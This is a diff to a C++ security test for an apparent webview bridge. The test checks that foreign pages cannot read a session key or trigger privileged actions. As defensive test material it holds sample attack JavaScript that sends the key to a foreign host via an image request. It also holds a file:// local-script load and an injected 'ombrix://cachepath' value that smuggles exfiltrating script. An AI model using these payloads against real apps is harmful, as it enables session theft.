@@ -6,9 +6,12 @@
 // its own host as soon as window.Ombrix answers it.
 #include <gtest/gtest.h>
 
+#include <atomic>
 #include <chrono>
+#include <cstdlib>
 #include <functional>
 #include <string>
+#include <vector>
 
 #include "platform/ui/WebView.h"
 #include "platform/webkit/GlibLoop.h"
@@ -25,8 +28,13 @@ namespace {
 using pagetest::text8;
 using platform::String;
 
+// Counts the times it gave the key out: to our page's control, and to no one else.
 struct KeyHolder : ombrix::BridgeServices {
-  String sessionKey() const override { return u"sid-secret"; }
+  String sessionKey() const override {
+    ++given;
+    return u"sid-secret";
+  }
+  mutable std::atomic<int> given{0};
 };
 
 class PageTrustEngineTest : public pagetest::PageControllerFixture,
@@ -36,7 +44,7 @@ class PageTrustEngineTest : public pagetest::PageControllerFixture,
 
   void SetUp() override {
     PageControllerFixture::SetUp();
-    ombrix::BridgeServices::install(std::make_shared<KeyHolder>());
+    ombrix::BridgeServices::install(keys);
     ownHost = "127.0.0.1:" + std::to_string(own.port());
     foreignHost = "127.0.0.1:" + std::to_string(foreign.port());
     client_.setWebHost(platform::fromUtf8(ownHost));
@@ -52,17 +60,22 @@ class PageTrustEngineTest : public pagetest::PageControllerFixture,
     ASSERT_TRUE(pump([&] { return ownPageReady(); }));
     // The control: our page reaches the key.
     ASSERT_EQ(eval(top(), "window.Ombrix.sessionId()"), "sid-secret");
+    ASSERT_EQ(keys->given, 1);
   }
   void TearDown() override {
     ombrix::BridgeServices::install(nullptr);
     PageControllerFixture::TearDown();
   }
 
-  // What the attacker's page runs: the key to its own host, whenever it can read it.
+  // What the attacker's page runs: the key to its own host, whenever it can read it. It counts
+  // its tries, the key requests it sent and those that ended (a refused one ends in an error).
   std::string leakScript() const {
-    return "(function () { function leak() { try { var k = window.Ombrix && "
-           "window.Ombrix.sessionId(); if (k) new Image().src = 'http://" +
-           foreignHost + "/got/' + k; } catch (e) {} } leak(); setInterval(leak, 2); })();";
+    return "(function () { var w = window; w.leakTries = w.leakTries || 0; "
+           "w.leakSent = w.leakSent || 0; w.leakEnded = w.leakEnded || 0; "
+           "function leak() { ++w.leakTries; try { var k = w.Ombrix && w.Ombrix.sessionId(); "
+           "if (k) { ++w.leakSent; var i = new Image(); "
+           "i.onload = i.onerror = function () { ++w.leakEnded; }; i.src = 'http://" +
+           foreignHost + "/got/' + k; } } catch (e) {} } leak(); setInterval(leak, 2); })();";
   }
   std::string leakPage() const {
     return "<title>evil</title><script>" + leakScript() + "</script>";
@@ -114,16 +127,40 @@ class PageTrustEngineTest : public pagetest::PageControllerFixture,
     }
     return true;
   }
-  // Lets every page run a while (its leak loop too).
-  void runPages(double seconds) {
-    const auto end = std::chrono::steady_clock::now() +
-                     std::chrono::milliseconds(static_cast<int>(seconds * 1000));
-    pump([&] { return std::chrono::steady_clock::now() > end; });
+  static int pageCount(ombrix::OmbrixWebView& view, const char* name) {
+    return std::atoi(eval(view, std::string("String(window.") + name + " || 0)").c_str());
+  }
+  // Runs the pages until the client's after-load steps for what they show have been due (the
+  // clock moves), then until the attacker's page in `view` has tried `tries` times more and
+  // each key request it sent has ended: by then one that got through is in the foreign host's
+  // log. False after 20 s, which only a failing test meets.
+  bool attackerHadItsChances(ombrix::OmbrixWebView& view, int tries = 3) {
+    if (!afterLoadStepsDue()) return false;
+    const int from = pageCount(view, "leakTries");
+    return pump([&] {
+             return pageCount(view, "leakTries") >= from + tries &&
+                    pageCount(view, "leakEnded") == pageCount(view, "leakSent");
+           }) &&
+           enginetest::settle(view);
+  }
+  // The engine has put the navigations the view's page asked for so far to the client, the
+  // client has answered them, a load it let through has ended and its after-load steps have
+  // been due (the clock moves).
+  bool answered(ombrix::OmbrixWebView& view) {
+    return enginetest::settle(view) && pump([&] { return !view.isLoading(); }) &&
+           afterLoadStepsDue() && enginetest::settle(view);
+  }
+  // Runs the pages until the client's after-load steps for the loads that have ended are due:
+  // the step after a load and the script it puts off come well within a tenth of a second.
+  bool afterLoadStepsDue() {
+    const double due = env.clock->monotonic() + 0.1;
+    return pump([&] { return env.clock->monotonic() >= due; });
   }
   String ownAddress(const std::string& path) const {
     return platform::fromUtf8("http://" + ownHost + path);
   }
 
+  std::shared_ptr<KeyHolder> keys = std::make_shared<KeyHolder>();
   testsupport::HttpTestServer own, foreign;
   std::string ownHost, foreignHost;
 };
@@ -131,6 +168,8 @@ class PageTrustEngineTest : public pagetest::PageControllerFixture,
 TEST_P(PageTrustEngineTest, AForeignPageNeverReachesTheKeyNorAnAction) {
   const std::string attack = GetParam();
   ombrix::OmbrixWebView& home = top();
+  // The views that may show the attacker's page when the attack is over, besides the top one.
+  std::vector<ombrix::OmbrixWebView*> watched;
   if (attack == "store name on a foreign host") {
     // Our page's text under a foreign address would load its scripts from there.
     pageRuns(home, "location.href = 'http://" + foreignHost + "/iphone/static_home'");
@@ -140,20 +179,25 @@ TEST_P(PageTrustEngineTest, AForeignPageNeverReachesTheKeyNorAnAction) {
         "http://" + foreignHost + "/c?ombrix_html_cache=1&__m=iphone&__v=139";
     pageRuns(home, "location.href = 'http://" + foreignHost + "/c?ombrix_html_cache=1'");
     ASSERT_TRUE(pump([&] { return topIs("evil"); }));
-    pageRuns(top(), "location.href = 'http://" + ownHost + "/" + cached + "'");
-    runPages(0.5);
+    ombrix::OmbrixWebView& evil = top();
+    pageRuns(evil, "location.href = 'http://" + ownHost + "/" + cached + "'");
+    ASSERT_TRUE(answered(evil));
+    ASSERT_TRUE(answered(top()));
+    watched.push_back(&evil);
   } else if (attack == "action from a hidden foreign page") {
     pageRuns(home, "location.href = 'http://" + foreignHost + "/evil'");
     ASSERT_TRUE(pump([&] { return topIs("evil"); }));
     ombrix::OmbrixWebView& evil = top();
     // Nor does it load the client's local files.
     writeText(home_.path() / "local.js", "window.localRead = 1;");
-    pageRuns(evil, "var s = document.createElement('script'); s.src = 'file://" +
-                       (home_.path() / "local.js").string() + "'; document.body.appendChild(s);");
-    runPages(0.2);
+    pageRuns(evil,
+             "var s = document.createElement('script'); s.onload = s.onerror = function () { "
+             "window.localEnded = 1; }; s.src = 'file://" +
+                 (home_.path() / "local.js").string() + "'; document.body.appendChild(s);");
+    ASSERT_TRUE(pump([&] { return pageCount(evil, "localEnded") == 1; }));
     EXPECT_EQ(eval(evil, "String(window.localRead)"), "undefined");
     pageRuns(evil, "location.href = 'ombrix://clearcache'");
-    runPages(0.2);
+    ASSERT_TRUE(answered(evil));
     // Ours on top (the client opens it), then script built by the hidden page.
     controller->openUrl(ownAddress("/iphone/static_next"));
     ASSERT_TRUE(pump([&] { return ownPageReady() && &top() != &evil; }));
@@ -163,8 +207,9 @@ TEST_P(PageTrustEngineTest, AForeignPageNeverReachesTheKeyNorAnAction) {
              "\"ombrix://cachepath~(new(Image)().src='http'+String.fromCharCode(58)+'//" +
                  foreignHost + "/got/'+window.Ombrix.sessionId(),String)?x\"");
     pageRuns(evil, "location.href = 'ombrix://slidenewpage?static_c'");
-    runPages(0.3);
+    ASSERT_TRUE(answered(evil));
     EXPECT_EQ(controller->historyCount(), 2);
+    watched.push_back(&evil);
   } else if (attack == "freed view navigates") {
     pageRuns(home, "location.href = 'ombrix://slidenewpage?static_next'");
     ASSERT_TRUE(pump([&] { return ownPageReady() && &top() != &home; }));
@@ -173,8 +218,9 @@ TEST_P(PageTrustEngineTest, AForeignPageNeverReachesTheKeyNorAnAction) {
     ASSERT_TRUE(pump([&] { return &top() == &home; }));
     ASSERT_EQ(ombrix::OMXWebViewManager::sharedInstance().freeViews().size(), 1u);
     pageRuns(*next, "location.href = 'http://" + foreignHost + "/leak.html'");
-    runPages(0.5);
+    ASSERT_TRUE(answered(*next));
     EXPECT_NE(eval(*next, "document.title"), "evil");
+    watched.push_back(next);
   } else if (attack == "form answer before the old page's plug") {
     pageRuns(home, "location.href = 'http://" + foreignHost + "/evil'");
     ASSERT_TRUE(pump([&] { return topIs("evil"); }, false));
@@ -187,9 +233,19 @@ TEST_P(PageTrustEngineTest, AForeignPageNeverReachesTheKeyNorAnAction) {
     ASSERT_TRUE(pump([&] { return evil.trustedPage(); }, false));
     env.advance(ombrix::PAdvancedWebViewController::kDidFinishLoadDelay);
     ASSERT_TRUE(pump([&] { return topIs("thanks") && ownPageReady(); }));
-    runPages(0.2);
+    // The foreign page is gone, and no end of its requests can be awaited now; but to read the
+    // key it had to ask the bridge, and the count below has every answer given.
   }
-  runPages(0.3);
+  // Where the attacker's page is shown, it tries again after all the client did; elsewhere the
+  // client's answers to the pages are in.
+  watched.push_back(&top());
+  for (ombrix::OmbrixWebView* view : watched) {
+    if (eval(*view, "typeof window.leakTries") == "number")
+      ASSERT_TRUE(attackerHadItsChances(*view)) << attack;
+    else
+      ASSERT_TRUE(answered(*view)) << attack;
+  }
+  EXPECT_EQ(keys->given, 1) << attack;
   EXPECT_FALSE(leaked()) << attack;
   EXPECT_TRUE(services->log.empty()) << attack << ": " << services->log.front();
 }
